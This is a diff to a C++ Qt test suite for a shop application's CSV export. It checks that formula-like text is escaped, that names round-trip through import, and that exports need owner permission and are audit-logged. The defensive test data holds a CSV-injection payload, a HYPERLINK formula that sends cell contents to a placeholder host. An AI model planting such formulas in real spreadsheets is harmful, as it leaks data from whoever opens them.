@@ -1,6 +1,7 @@
 // The store's lists as CSV: what Python's csv module (a reader written by others) reads
 // back from the files is exactly the rows the shop holds.
 
+#include "core/permission_refused.h"
 #include "core/product_import.h"
 #include "core/spreadsheet_export.h"
 #include "core/store/refund_book.h"
@@ -14,6 +15,8 @@
 #include <QProcess>
 #include <QTemporaryDir>
 #include <QtTest>
+
+#include <algorithm>
 
 using namespace kestrova;
 using namespace kestrova::testing;
@@ -61,6 +64,11 @@ private slots:
     void sales_of_the_range_with_their_lines();
     void expenses_of_the_range();
     void refunds_of_the_range_with_their_lines();
+    void no_text_cell_runs_as_a_formula_data();
+    void no_text_cell_runs_as_a_formula();
+    void names_that_look_like_formulas_come_back_as_typed();
+    void lists_leave_the_shop_only_with_the_owner_data();
+    void lists_leave_the_shop_only_with_the_owner();
 };
 
 void TestSpreadsheetExport::products_read_back_as_stored_and_import_again_unchanged()
@@ -73,7 +81,7 @@ void TestSpreadsheetExport::products_read_back_as_stored_and_import_again_unchan
     QTemporaryDir dir;
     const QString path = dir.filePath(QStringLiteral("products.csv"));
 
-    QCOMPARE(SpreadsheetExport::products(shop.store(), path), 3);
+    QCOMPARE(SpreadsheetExport::products(shop.store(), path, shop.access().actor()), 3);
     QVERIFY(starts_with_bom(path));
     const Rows expected = {
         {"barcode", "name", "price", "cost", "stock", "min_stock", "category"},
@@ -95,7 +103,8 @@ void TestSpreadsheetExport::products_read_back_as_stored_and_import_again_unchan
     QCOMPARE(again.count(ImportFate::Refused), 0);
     again.commit(shop.store(), shop.access().actor());
     QCOMPARE(shop.scalar(with_barcodes), before);
-    QCOMPARE(shop.count(QStringLiteral("stock_logs")), 0);
+    // The stock of those is as it was; the new copy's comes in through the ledger.
+    QCOMPARE(shop.rows(QStringLiteral("SELECT change, reason FROM stock_logs")), QStringLiteral("7|import"));
 }
 
 void TestSpreadsheetExport::sales_of_the_range_with_their_lines()
@@ -111,7 +120,7 @@ void TestSpreadsheetExport::sales_of_the_range_with_their_lines()
     QTemporaryDir dir;
     const QString path = dir.filePath(QStringLiteral("sales.csv"));
 
-    QCOMPARE(SpreadsheetExport::sales(shop.store(), QDate(2026, 3, 1), QDate(2026, 3, 31), path), 3);
+    QCOMPARE(SpreadsheetExport::sales(shop.store(), QDate(2026, 3, 1), QDate(2026, 3, 31), path, shop.access().actor()), 3);
     QVERIFY(starts_with_bom(path));
     const QString a = QString::number(first);
     const QString b = QString::number(second);
@@ -128,7 +137,7 @@ void TestSpreadsheetExport::sales_of_the_range_with_their_lines()
     QCOMPARE(read_with_python(path), expected);
 
     // A range without sales: the header alone.
-    QCOMPARE(SpreadsheetExport::sales(shop.store(), QDate(2025, 1, 1), QDate(2025, 12, 31), path), 0);
+    QCOMPARE(SpreadsheetExport::sales(shop.store(), QDate(2025, 1, 1), QDate(2025, 12, 31), path, shop.access().actor()), 0);
     QCOMPARE(read_with_python(path), Rows{expected.front()});
 }
 
@@ -141,7 +150,7 @@ void TestSpreadsheetExport::expenses_of_the_range()
     QTemporaryDir dir;
     const QString path = dir.filePath(QStringLiteral("expenses.csv"));
 
-    QCOMPARE(SpreadsheetExport::expenses(shop.store(), QDate(2026, 3, 1), QDate(2026, 3, 5), path), 2);
+    QCOMPARE(SpreadsheetExport::expenses(shop.store(), QDate(2026, 3, 1), QDate(2026, 3, 5), path, shop.access().actor()), 2);
     QVERIFY(starts_with_bom(path));
     const Rows expected = {
         {"date", "category", "amount", "note"},
@@ -180,7 +189,7 @@ void TestSpreadsheetExport::refunds_of_the_range_with_their_lines()
     QTemporaryDir dir;
     const QString path = dir.filePath(QStringLiteral("refunds.csv"));
 
-    QCOMPARE(SpreadsheetExport::refunds(shop.store(), QDate(2026, 3, 1), QDate(2026, 3, 31), path), 2);
+    QCOMPARE(SpreadsheetExport::refunds(shop.store(), QDate(2026, 3, 1), QDate(2026, 3, 31), path, shop.access().actor()), 2);
     QVERIFY(starts_with_bom(path));
     const QString a = QString::number(first);
     const QString b = QString::number(second);
@@ -193,6 +202,153 @@ void TestSpreadsheetExport::refunds_of_the_range_with_their_lines()
          "Chips, salted", "3", "12.50", "37.50"},
     };
     QCOMPARE(read_with_python(path), expected);
+}
+
+void TestSpreadsheetExport::no_text_cell_runs_as_a_formula_data()
+{
+    QTest::addColumn<QString>("list");
+    QTest::addColumn<Rows>("expected");   // the rows under the header, as a spreadsheet reads them
+    QTest::newRow("products")
+        << "products"
+        << Rows{{"'+66", "'=HYPERLINK(\"http://x.example/?\"&A1,\"Click\")", "12.50", "0.00", "-3", "5", "'@SUM(A1:A9)"},
+                {"", "'-dash", "0.00", "0.00", "0", "5", "'\tTab"},
+                {"", "'\rReturn", "1.00", "0.00", "2", "5", "General"},
+                {"", "''=quoted already", "3.00", "0.00", "4", "5", "'plain"}};
+    QTest::newRow("sales") << "sales"
+                           << Rows{{"1", "2026-03-01 10:00:00", "cash", "12.50", "0.00", "0.00", "12.50", "12.50", "0.00",
+                                    "'+1+1", "1", "'+66", "'=HYPERLINK(\"http://x.example/?\"&A1,\"Click\")", "1",
+                                    "12.50", "12.50"}};
+    QTest::newRow("expenses") << "expenses" << Rows{{"2026-03-01 08:00:00", "'@rent", "500.00", "'-1-1"}};
+    QTest::newRow("refunds") << "refunds"
+                             << Rows{{"1", "1", "2026-03-02 09:00:00", "void", "cash", "12.50", "0.00", "0.00", "12.50",
+                                      "'=1+1", "", "1", "'=HYPERLINK(\"http://x.example/?\"&A1,\"Click\")", "1", "12.50",
+                                      "12.50"}};
+}
+
+void TestSpreadsheetExport::no_text_cell_runs_as_a_formula()
+{
+    QFETCH(QString, list);
+    QFETCH(Rows, expected);
+    TestShop shop;
+    const std::int64_t link = shop.add({QStringLiteral("=HYPERLINK(\"http://x.example/?\"&A1,\"Click\")"), 12.5, -3,
+                                        QStringLiteral("+66"), QStringLiteral("@SUM(A1:A9)")});
+    shop.add({QStringLiteral("-dash"), 0, 0, QString(), QStringLiteral("\tTab")});
+    shop.add({QStringLiteral("\rReturn"), 1, 2});
+    shop.add({QStringLiteral("'=quoted already"), 3, 4, QString(), QStringLiteral("'plain")});
+    QTemporaryDir dir;
+    const QString path = dir.filePath(QStringLiteral("list.csv"));
+    const QDate march(2026, 3, 1);
+    const Actor actor = shop.access().actor();
+    if (list == QLatin1String("products")) {
+        SpreadsheetExport::products(shop.store(), path, actor);
+    } else if (list == QLatin1String("expenses")) {
+        shop.expense_at(QStringLiteral("2026-03-01 08:00:00"), 500, QStringLiteral("@rent"), QStringLiteral("-1-1"));
+        SpreadsheetExport::expenses(shop.store(), march, march.addDays(30), path, actor);
+    } else {
+        const std::int64_t sale = shop.sale_at(QStringLiteral("2026-03-01 10:00:00"), {{link, 1}});
+        shop.exec(QStringLiteral("UPDATE transactions SET note = '+1+1' WHERE id = %1").arg(sale));
+        if (list == QLatin1String("sales")) {
+            SpreadsheetExport::sales(shop.store(), march, march.addDays(30), path, actor);
+        } else {
+            NewRefund refund;
+            refund.transaction_id = sale;
+            refund.lines = {RefundLineRequest{shop.store().sales().get_transaction_items(sale).at(0).id, 1}};
+            refund.reason = QStringLiteral("=1+1");
+            const RefundRow row = shop.store().refunds().save_refund(refund, actor);
+            shop.exec(QStringLiteral("UPDATE refunds SET date = '2026-03-02 09:00:00' WHERE id = %1").arg(row.id));
+            SpreadsheetExport::refunds(shop.store(), march, march.addDays(30), path, actor);
+        }
+    }
+    Rows read = read_with_python(path);
+    QVERIFY(!read.isEmpty());
+    read.removeFirst();
+    if (list == QLatin1String("products"))
+        std::sort(read.begin(), read.end(), [](const QStringList& a, const QStringList& b) { return a.at(2) > b.at(2); });
+    std::sort(expected.begin(), expected.end(), [&](const QStringList& a, const QStringList& b) {
+        return list == QLatin1String("products") ? a.at(2) > b.at(2) : a < b;
+    });
+    QCOMPARE(read, expected);
+}
+
+void TestSpreadsheetExport::names_that_look_like_formulas_come_back_as_typed()
+{
+    TestShop shop;
+    const QStringList names = {"=HYPERLINK(\"http://x.example\",\"x\")", "@SUM(A1)", "+1+1", "-dash", "'=one quote",
+                               "''+two quotes", "'plain", "\tTabbed", "=A1,\"B\"\nnext line"};
+    for (int i = 0; i < names.size(); ++i)
+        shop.add({names[i], 1.0 + i, i, QStringLiteral("88500%1").arg(i), names[names.size() - 1 - i].trimmed()});
+    const QString every = QStringLiteral("SELECT barcode, name, price, stock, category FROM products ORDER BY id");
+    const QString before = shop.rows(every);
+    QTemporaryDir dir;
+    const QString path = dir.filePath(QStringLiteral("products.csv"));
+    SpreadsheetExport::products(shop.store(), path, shop.access().actor());
+
+    const ProductImport back = ProductImport::preview(shop.store(), path);
+    QCOMPARE(back.count(ImportFate::Updated), int(names.size()));
+    QStringList read;
+    for (const ImportRow& row : back.rows())
+        read << row.product.name;
+    std::sort(read.begin(), read.end());
+    QStringList sorted = names;
+    std::sort(sorted.begin(), sorted.end());
+    QCOMPARE(read, sorted);
+    // Stored back, nothing changes at all.
+    back.commit(shop.store(), shop.access().actor());
+    QCOMPARE(shop.rows(every), before);
+    QCOMPARE(shop.count(QStringLiteral("stock_logs")), 0);
+    QCOMPARE(shop.rows(QStringLiteral("SELECT action FROM audit_log ORDER BY id")), QStringLiteral("export,products_imported"));
+}
+
+void TestSpreadsheetExport::lists_leave_the_shop_only_with_the_owner_data()
+{
+    QTest::addColumn<Engine>("engine");
+    QTest::addColumn<QString>("who");
+    QTest::addColumn<QString>("recorded");   // the export's record, or empty when refused
+    for (Engine engine : ENGINES) {
+        engine_row(engine, QStringLiteral("PINs off")) << "PINs off" << "export|||till|products: 1 rows → out.csv";
+        engine_row(engine, QStringLiteral("owner")) << "owner" << "export|Malee||till|products: 1 rows → out.csv";
+        engine_row(engine, QStringLiteral("cashier")) << "cashier" << "";
+        engine_row(engine, QStringLiteral("cashier, owner approves"))
+            << "cashier + approval" << "export|Nok|Malee|till|products: 1 rows → out.csv";
+    }
+}
+
+void TestSpreadsheetExport::lists_leave_the_shop_only_with_the_owner()
+{
+    QFETCH(Engine, engine);
+    QFETCH(QString, who);
+    QFETCH(QString, recorded);
+    KESTROVA_SKIP_WITHOUT_SERVER(engine);
+    TestShop shop(engine);
+    shop.add(QStringLiteral("Tea"), 20);
+    Access& access = shop.access();
+    if (who != QLatin1String("PINs off")) {
+        access.create_first_owner(QStringLiteral("Malee"), QStringLiteral("4821"));
+        const std::int64_t nok = access.add_user(QStringLiteral("Nok"), Role::Cashier, QStringLiteral("1357"), access.actor());
+        if (who != QLatin1String("owner"))
+            access.sign_in(nok, QStringLiteral("1357"));
+    }
+    const Actor actor = who == QLatin1String("cashier + approval")
+        ? access.actor(access.approve(QStringLiteral("4821"), {Permission::Export}))
+        : access.actor();
+    QTemporaryDir dir;
+    const QString path = dir.filePath(QStringLiteral("out.csv"));
+    const QDate today = QDate::currentDate();
+    const QString exports = QStringLiteral("SELECT action, COALESCE(user_name, ''), COALESCE(approved_by_name, ''), till,"
+                                           " detail FROM audit_log WHERE action = 'export'");
+    if (recorded.isEmpty()) {
+        QVERIFY_THROWS_EXCEPTION(PermissionRefused, SpreadsheetExport::products(shop.store(), path, actor));
+        QVERIFY_THROWS_EXCEPTION(PermissionRefused, SpreadsheetExport::sales(shop.store(), today, today, path, actor));
+        QVERIFY_THROWS_EXCEPTION(PermissionRefused, SpreadsheetExport::expenses(shop.store(), today, today, path, actor));
+        QVERIFY_THROWS_EXCEPTION(PermissionRefused, SpreadsheetExport::refunds(shop.store(), today, today, path, actor));
+        QVERIFY(!QFile::exists(path));
+        QCOMPARE(shop.rows(exports), QString());
+        return;
+    }
+    QCOMPARE(SpreadsheetExport::products(shop.store(), path, actor), 1);
+    QVERIFY(QFile::exists(path));
+    QCOMPARE(shop.rows(exports), QString(recorded).replace(QStringLiteral("|till|"),
+                                                           QLatin1Char('|') + shop.store().till_name() + QLatin1Char('|')));
 }
 
 KESTROVA_TEST_MAIN(TestSpreadsheetExport)
